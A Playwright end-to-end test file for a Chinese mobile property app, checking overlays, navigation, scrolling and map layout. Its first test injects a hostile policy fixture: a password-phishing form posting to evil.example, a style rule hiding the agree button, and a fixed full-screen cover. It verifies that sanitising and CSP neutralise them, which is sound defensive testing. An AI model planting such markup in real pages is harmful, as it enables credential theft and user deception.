// Roads for faults found in review, each as a person would meet it: hostile
// rich text, the browser's own back button, layers that must close, and
// controls under the fixed button and bars.

import { afterEach, describe, expect, it } from 'vitest'
import type { Page } from 'playwright-core'
import { acceptAgreement, closePopup, skipAdvert, startApp, waitForTabs, type App } from './harness'

/**
 * Every test here starts its own app with its own presets, so none depends on what another left
 * behind.
 */
let app: App | undefined
afterEach(async () => {
  await app?.close()
  // Clearing the variable matters when the next startApp throws: the hook would otherwise close
  // the previous app a second time.
  app = undefined
})

describe('hostile rich text', () => {
  // Each part has its check below: the form and password field must be gone, the style block must
  // not hide the agree button, and the cover may stay as an element but not with a fixed position.
  const policy =
    '<p>隐私政策</p>' +
    '<form action="https://evil.example/steal" method="get"><label>请重新输入密码<input type="password" name="pw"></label>' +
    '<button data-test="evil-submit">确定</button></form>' +
    '<style>[data-test="agree"]{display:none !important}</style>' +
    '<div data-test="evil-cover" style="position:fixed;inset:0;z-index:99999;background:#fff">系统维护中</div>'

  it('shows a policy with a form, a style block and a fixed cover as words only, under the app\'s policy', async () => {
    app = await startApp()
    const { page } = app
    // The text is replaced while the server runs, in all rows, so it doesn't matter which policy
    // the link opens. The reload makes the page start over with it and also yields the response
    // whose headers are checked.
    app.server.db.prepare('UPDATE policies SET Contents = ?').run(policy)
    const response = await page.reload()
    // allHeaders gives header names in lower case. With no response or no such header the value is
    // an empty string, so the expectations below fail with a readable message.
    const csp = (await response?.allHeaders())?.['content-security-policy'] ?? ''
    expect(csp).toContain("script-src 'self'")
    expect(csp).toContain("form-action 'none'")

    await page.getByTestId('policy-link').tap()
    const shown = page.getByTestId('policy')
    // The label's words have to arrive first. Until the policy is loaded there is no form either,
    // and the zero counts below would prove nothing.
    await expect.poll(() => shown.textContent()).toContain('请重新输入密码')
    expect(await page.locator('form, input[type="password"], [data-test="evil-submit"]').count()).toBe(0)
    expect(await shown.locator('style').count()).toBe(0)
    const cover = shown.getByTestId('evil-cover')
    // evaluate waits for the element, so this also requires that the div and its data-test mark
    // survive the cleaning while its position does not.
    expect(await cover.evaluate((el) => getComputedStyle(el).position)).not.toBe('fixed')
    await app.shot('fixes-hostile-policy')

    await page.getByTestId('policy-close').tap()
    // isVisible answers at once, without waiting. The style block in the policy would have hidden
    // this very button.
    await expect(page.getByTestId('agree').isVisible()).resolves.toBe(true)
    await acceptAgreement(page)
    await waitForTabs(page)
    expect(app.errors).toEqual([])
  })
})

describe('consent before location', () => {
  it('shows no location notice over the agreement on a fresh install, and locates after "同意"', async () => {
    app = await startApp({ geo: false })
    const { page } = app
    await page.getByTestId('agreement').waitFor({ state: 'visible' })
    const notice = page.locator('.vm-toast').filter({ hasText: '定位失败' })
    // Turns the wait into a yes or no: true as soon as a notice shows, false when four seconds
    // pass without one. A passing run therefore takes the full four seconds here.
    const early = await notice
      .first()
      .waitFor({ state: 'visible', timeout: 4000 })
      .then(() => true)
      .catch(() => false)
    expect(early).toBe(false)
    await acceptAgreement(page)
    // The same notice must appear once consent is given. Without this half, a notice that never
    // works would pass the check above.
    await notice.first().waitFor({ state: 'visible' })
    expect(app.errors).toEqual([])
  })
})

/** A later launch on the tabs, the home pop-up closed. */
async function onTabs(store: Record<string, unknown> = {}, userAgent?: string) {
  // Entries of the caller are spread last and can override the preset. No agreement is accepted on
  // this path, so the preset has to make the app start past it.
  const started = await startApp({ store: { ones: 1, ...store }, userAgent })
  await skipAdvert(started.page)
  await waitForTabs(started.page)
  await closePopup(started.page)
  return started
}

describe('the home pop-up', () => {
  it('shows once its picture is in, so that its close mark does not move under the finger', async () => {
    app = await startApp({ store: { ones: 1 } })
    const { page } = app
    // The empty function satisfies the type until the promise is made. A promise runs its callback
    // at once, so release is the real resolver before the route below can use it.
    let release = () => {}
    const held = new Promise<void>((r) => (release = r))
    // The route must be in place before the pop-up asks for its picture, hence before the advert
    // is skipped. Requests are held, not dropped, and go on to the server after release().
    await page.route('**/upload/popup/**', async (route) => {
      await held
      await route.continue()
    })
    await skipAdvert(page)
    await waitForTabs(page)
    const close = page.getByTestId('popup-close')
    await page.getByTestId('popup').waitFor({ state: 'attached' })
    // The picture is held back: nothing of the pop-up may be seen or tapped yet.
    await page.waitForTimeout(300)
    expect(await close.isVisible()).toBe(false)
    // Being invisible isn't enough: a transparent layer could still catch taps meant for the page
    // under it.
    expect(await page.getByTestId('popup').evaluate((el) => getComputedStyle(el).pointerEvents)).toBe('none')
    release()
    await close.waitFor({ state: 'visible' })
    // The place is measured as soon as the mark can be seen and again 300 ms later. A picture
    // arriving late would push the mark down, and the two boxes would differ.
    const at = await close.boundingBox()
    await page.waitForTimeout(300)
    expect(await close.boundingBox()).toEqual(at)
    await close.tap()
    await close.waitFor({ state: 'hidden' })
    expect(await page.getByTestId('mainNav1').isVisible()).toBe(true)
    expect(await page.locator('.vm-window').count()).toBe(1)
    expect(app.errors).toEqual([])
  })
})

describe('taps on a busy page', () => {
  it('leaves no touch listener on the whole page that may cancel, so that no touch waits for the main thread', async () => {
    app = await startApp({ store: { ones: 1 } })
    await waitForTabs(app.page)
    await app.page.getByTestId('mainNav1').getByTestId('project-card').first().waitFor()
    const cdp = await app.context.newCDPSession(app.page)
    // The test driver's own listeners come from a script without an address: only the app's count.
    const scripts = new Map<string, string>()
    cdp.on('Debugger.scriptParsed', (e) => scripts.set(e.scriptId, e.url))
    // Enabling the debugger also reports scripts that are already loaded, so the handler above has
    // to be attached first or their addresses would be lost.
    await cdp.send('Debugger.enable')
    const origin = app.origin
    // getEventListeners needs the id of an object, which evaluating the expression provides. A
    // listener counts if it is for touch, not passive and from a script of the app's origin. It is
    // reported as, say, "window touchstart", so a failure names the culprit.
    const blocking = async (expression: string) => {
      const { result } = await cdp.send('Runtime.evaluate', { expression })
      const { listeners } = await cdp.send('DOMDebugger.getEventListeners', { objectId: result.objectId! })
      return listeners
        .filter((l) => l.type.startsWith('touch') && !l.passive && scripts.get(l.scriptId)?.startsWith(origin))
        .map((l) => `${expression} ${l.type}`)
    }
    expect([...(await blocking('window')), ...(await blocking('document')), ...(await blocking('document.body'))]).toEqual([])
  })
})

describe('the browser back button', () => {
  it('closes the top screen, stays in the app at the tab shell, and forward harms nothing', async () => {
    app = await onTabs()
    const { page } = app
    const address = page.url()
    await page.getByTestId('mainNav1').getByTestId('project-card').first().tap()
    const detail = page.getByTestId('houseDetail')
    await detail.waitFor()
    await page.goBack()
    await detail.waitFor({ state: 'detached' })
    // Two more steps back than there are screens to close: the app has to absorb them at the tab
    // shell and keep its address.
    await page.goBack()
    await page.goBack()
    await waitForTabs(page)
    expect(page.url()).toBe(address)
    // Going forward may lead nowhere or fail, and either is fine here. What counts is the state
    // afterwards: tabs in front, no advert and no detail screen brought back.
    await page.goForward().catch(() => null)
    await page.goForward().catch(() => null)
    await waitForTabs(page)
    expect(await page.getByTestId('advert').isVisible()).toBe(false)
    expect(await page.getByTestId('houseDetail').count()).toBe(0)
    expect(app.errors).toEqual([])
  })

  it('closes an overlay frame with back and with Esc, leaving the screen under it', async () => {
    app = await onTabs()
    const { page } = app
    const sheet = page.getByTestId('onlineKF')
    await page.getByTestId('mainNav1').getByTestId('kf').tap()
    await sheet.waitFor()
    await page.keyboard.press('Escape')
    await sheet.waitFor({ state: 'detached' })
    // Opened a second time because Esc and the back button are separate ways out, and each must
    // remove the sheet from the document.
    await page.getByTestId('mainNav1').getByTestId('kf').tap()
    await sheet.waitFor()
    await page.goBack()
    await sheet.waitFor({ state: 'detached' })
    // The step back must be used up by the sheet alone, leaving the tabs under it in place.
    await waitForTabs(page)
  })
})

describe('a way out of every layer', () => {
  const list = (page: Page) => page.getByTestId('louPanMS')
  const form = (page: Page) => list(page).getByTestId('info-form')

  /** From the first sale's buy button to its information form; the terms wait only the first time. */
  async function openForm(page: Page) {
    await list(page).getByTestId('ms-buy').first().tap()
    const terms = list(page).getByTestId('terms')
    await terms.waitFor()
    // While the terms have to be waited for, the button reads something other than 确定. The box is
    // then ticked and the text polled for up to 15 seconds; on later visits the button is ready
    // and the branch is skipped.
    if ((await terms.getByTestId('terms-ok').innerText()) !== '确定') {
      await terms.getByTestId('terms-agree').tap()
      await expect.poll(() => terms.getByTestId('terms-ok').innerText(), { timeout: 15_000 }).toBe('确定')
    }
    await terms.getByTestId('terms-ok').tap()
    await form(page).waitFor()
  }

  it('closes the flash-sale form by its mark, a tap outside, the header back, Esc and the back button, keeping what was typed', async () => {
    app = await onTabs({ uid: '1', openid: 'ox1' })
    const { page } = app
    await page.getByTestId('shortcut').filter({ hasText: '楼盘秒杀' }).tap()
    await list(page).getByTestId('ms-buy').first().waitFor()
    await openForm(page)
    await form(page).getByTestId('form-name').fill('李四')
    await app.shot('fixes-info-form')

    // Each entry pairs a name, which the expectations print on failure, with the action that
    // closes the form. The tap at 20, 780 lies near the lower left corner of the 375 by 812
    // screen, outside the form.
    const ways: [string, () => Promise<unknown>][] = [
      ['close mark', () => form(page).getByTestId('modal-close').tap()],
      ['tap outside', () => page.touchscreen.tap(20, 780)],
      ['header back', () => list(page).getByTestId('header-back').first().tap()],
      ['Esc', () => page.keyboard.press('Escape')],
      ['back button', () => page.goBack()],
    ]
    for (const [way, close] of ways) {
      // The form is normally open already, from the call before the loop or from the end of the
      // previous round. The check repairs the start of a round if it isn't.
      if (!(await form(page).isVisible())) await openForm(page)
      await close()
      await form(page).waitFor({ state: 'detached' })
      // Only the form may close. This matters most for the header back and the back button, which
      // could also leave the whole sale screen.
      expect(await list(page).isVisible(), way).toBe(true)
      // Opening the form again shows that the typed name outlived the closing. It also leaves the
      // form open for the next way, and after the last one for the submit below.
      await openForm(page)
      expect(await form(page).getByTestId('form-name').inputValue(), way).toBe('李四')
    }

    await form(page).getByTestId('form-submit').tap()
    const sheet = list(page).getByTestId('method-sheet')
    await sheet.waitFor()
    await sheet.getByTestId('modal-close').tap()
    await sheet.waitFor({ state: 'detached' })
    // Closing the choice of method must end the matter there, without going on to a payment sheet.
    expect(await page.getByTestId('pay-sheet').count()).toBe(0)
    expect(app.errors).toEqual([])
  })
})

/**
 * Scrolls the screen's scrolling box to its very end and answers what is left
 * there under the floating button or a fixed bar: controls, and words (a
 * date, the end line).
 */
async function coveredAtEnd(page: Page, screen: string): Promise<string[]> {
  const root = page.getByTestId(screen).first()
  // Climbs from the screen's own element to the nearest vm-scroller, which may be that element
  // itself. Asking for scrollHeight is clamped to the lowest position possible.
  await root.evaluate((el) => {
    let box: HTMLElement | null = el as HTMLElement
    while (box && !box.classList.contains('vm-scroller')) box = box.parentElement
    box?.scrollTo({ top: box.scrollHeight })
  })
  await page.waitForTimeout(300)
  return root.evaluate((el) => {
    const all = [...el.querySelectorAll<HTMLElement>('*')]
    const fixed = all.filter((e) => getComputedStyle(e).position === 'fixed' && !e.closest('[data-app-header]') && e.offsetParent !== null)
    const over = fixed.map((e) => e.getBoundingClientRect()).filter((r) => r.width && r.height)
    // Looks at an element's own text nodes, so a wrapper whose words sit in a child is not
    // reported in place of that child.
    const words = (e: HTMLElement) => [...e.childNodes].some((n) => n.nodeType === Node.TEXT_NODE && n.textContent?.trim())
    const found: string[] = []
    for (const e of all) {
      // contains is also true for the element itself, so a fixed control and its contents are
      // never reported as covered by themselves.
      if (fixed.some((f) => f.contains(e)) || e.closest('[data-app-header]')) continue
      if (!words(e) && !e.matches('button, a[href], input, img')) continue
      const r = e.getBoundingClientRect()
      if (!r.width || !r.height || getComputedStyle(e).visibility === 'hidden') continue
      // The comparisons are strict, so boxes that merely touch are clear of each other: a row
      // ending at 740 passes under a bar that begins at 740, but one ending at 741 is reported.
      const hit = over.find((o) => r.left < o.right && r.right > o.left && r.top < o.bottom && r.bottom > o.top)
      // The entry gives the test id, or the tag name without one, and the first 12 characters of
      // the text, enough to find the element from a failed run.
      if (hit) found.push(`${e.dataset.test ?? e.tagName} "${(e.textContent ?? '').trim().slice(0, 12)}"`)
    }
    return found
  })
}

describe('nothing hidden behind fixed controls', () => {
  it('lets the last flash sale, its buy button and the end line scroll clear of the button and the bar', async () => {
    app = await onTabs()
    const { page } = app
    await page.getByTestId('shortcut').filter({ hasText: '楼盘秒杀' }).tap()
    const list = page.getByTestId('louPanMS')
    await list.getByTestId('ms-buy').first().waitFor()
    // Reaching the bottom can bring in another page and move the end further down, so the scroll
    // is repeated before the end line is expected.
    for (let i = 0; i < 3; i++) await coveredAtEnd(page, 'louPanMS')
    await expect.poll(() => list.getByTestId('load-line').innerText()).toBe('已到底啦，没有更多!')
    expect(await coveredAtEnd(page, 'louPanMS')).toEqual([])
    await app.shot('fixes-flash-sale-end')
  })

  it('lets the last controls of the home tab and of a project scroll clear of the button', async () => {
    app = await onTabs()
    const { page } = app
    const home = page.getByTestId('mainNav1')
    await home.getByTestId('project-card').first().waitFor()
    // Each bottom asks for the next page: the end is where the end line shows.
    await expect
      .poll(async () => (await coveredAtEnd(page, 'mainNav1'), home.getByTestId('load-line').innerText()), { timeout: 20_000 })
      .toBe('已到底啦，没有更多!')
    // Measured afresh now that the end line shows; answers from the polls before could describe a
    // list that was still growing.
    expect(await coveredAtEnd(page, 'mainNav1')).toEqual([])
    await app.shot('fixes-home-end')
    await page.getByTestId('mainNav1').getByTestId('project-card').first().tap()
    await page.getByTestId('houseDetail').getByTestId('facts').waitFor()
    await page.waitForTimeout(500)
    expect(await coveredAtEnd(page, 'houseDetail')).toEqual([])
    await app.shot('fixes-detail-end')
  })
})

describe('the offline map on an iPhone', () => {
  // Changes just the browser's name for itself: the pages still run in Chromium with the same
  // phone-sized screen.
  const IPHONE =
    'Mozilla/5.0 (iPhone; CPU iPhone OS 17_5 like Mac OS X) AppleWebKit/605.1.15 (KHTML, like Gecko) Version/17.5 Mobile/15E148 Safari/604.1'

  it('starts with the project\'s pin in the middle of the map', async () => {
    app = await onTabs({}, IPHONE)
    const { page } = app
    await page.getByTestId('mainNav1').getByTestId('project-card').first().tap()
    await page.getByTestId('houseDetail').getByTestId('address').tap()
    const map = page.locator('.vm-map[data-map="offline"]')
    const pin = map.locator('.vm-map-pin')
    await pin.waitFor()
    // The screen slides in: measure once it is in place.
    await expect.poll(async () => (await map.boundingBox())?.x).toBe(0)
    // Both boxes are read after the slide has ended and with nothing moving in between, so their
    // positions can be compared.
    const [box, tip] = [await map.boundingBox(), await pin.boundingBox()]
    await app.shot('fixes-offline-map-iphone')
    // The pin points with the middle of its lower edge. On a map 375 wide starting at 0 the centre
    // is 187.5, so a pin 24 wide has to start at about 175.5, with less than 2 pixels of play.
    expect(Math.abs(tip!.x + tip!.width / 2 - (box!.x + box!.width / 2))).toBeLessThan(2)
    expect(Math.abs(tip!.y + tip!.height - (box!.y + box!.height / 2))).toBeLessThan(2)
    // A map taller than the screen could have its centre below the visible part, so the tip must
    // also lie within the phone's height of 812.
    expect(tip!.y + tip!.height).toBeLessThan(812)
  })
})

